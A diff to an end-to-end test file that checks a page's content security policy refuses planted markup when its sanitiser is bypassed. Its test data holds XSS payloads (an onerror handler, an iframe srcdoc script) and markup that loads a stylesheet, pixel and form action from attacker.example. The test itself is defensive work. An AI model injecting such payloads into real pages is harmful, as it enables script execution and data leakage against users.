@@ -28,7 +28,6 @@ describe('the policy served with the page', () => {
 // Chromium keeps a cloned element's style attribute whatever the policy says (it reports the
 // template's parse, then applies the style). Against style attributes the sanitiser stands alone.
 const XSS = 'window.__xss=(window.__xss||0)+1';
-const SEND = 'planted-send';
 const PLANTED: Array<[what: string, markup: string, shown: string, refusedBy: string]> = [
   ['an event handler', `<img src="data:," onerror="${XSS}">`, 'onerror=', 'script-src-attr'],
   ['a script in a framed document', `<iframe srcdoc="<script>parent.${XSS}</script>"></iframe>`, 'srcdoc=', 'script-src-elem'],
@@ -37,7 +36,7 @@ const PLANTED: Array<[what: string, markup: string, shown: string, refusedBy: st
   ['a style sheet from elsewhere', '<link rel="stylesheet" href="https://attacker.example/x.css">', 'attacker.example/x.css', 'style-src-elem'],
   ['a style element', '<style>#pages{display:none}</style>', '<style>', 'style-src-elem'],
   ['a picture from elsewhere', '<img src="https://attacker.example/pixel.gif?c=1">', 'attacker.example/pixel.gif', 'img-src'],
-  ['a form sent elsewhere', `<form action="https://attacker.example/"><button class="${SEND}">Envoyer</button></form>`, '<form', 'form-action'],
+  ['a form sent elsewhere', '<form action="https://attacker.example/"><button>Envoyer</button></form>', '<form', 'form-action'],
 ];
 
 const test = base
@@ -72,7 +71,7 @@ describe('with the sanitiser bypassed', () => {
     const shown = await cat.$('description').innerHTML();
     // The markup is there as planted: nothing but the policy stood in its way.
     for (const [what, , mark] of PLANTED) expect(shown, what).toContain(mark);
-    await cat.page.locator(`.${SEND}`).tap();
+    await cat.$('description').getByRole('button', { name: 'Envoyer' }).tap();
     // Each policy of the page (its meta element and the service's header) reports what it refused.
     const directives = new Set(PLANTED.map(([, , , d]) => d));
     await expect.poll(() => new Set(app.violations.map((v) => v.directive)).size).toBe(directives.size);
@@ -80,7 +79,7 @@ describe('with the sanitiser bypassed', () => {
     expect(await cat.page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined();
     // The page still shows, and was never sent elsewhere.
     expect(await cat.$('detail').isVisible()).toBe(true);
-    expect(await cat.$('description').locator('b').first().innerText()).toBe('Fiche');
+    expect(await cat.descriptionEmphasis('bold')).toBe('Fiche');
     expect(await cat.app.fragment()).toBe(`#detail&id=${code}`);
     await keepScreen(cat.page, 'policy-planted-description');
   });
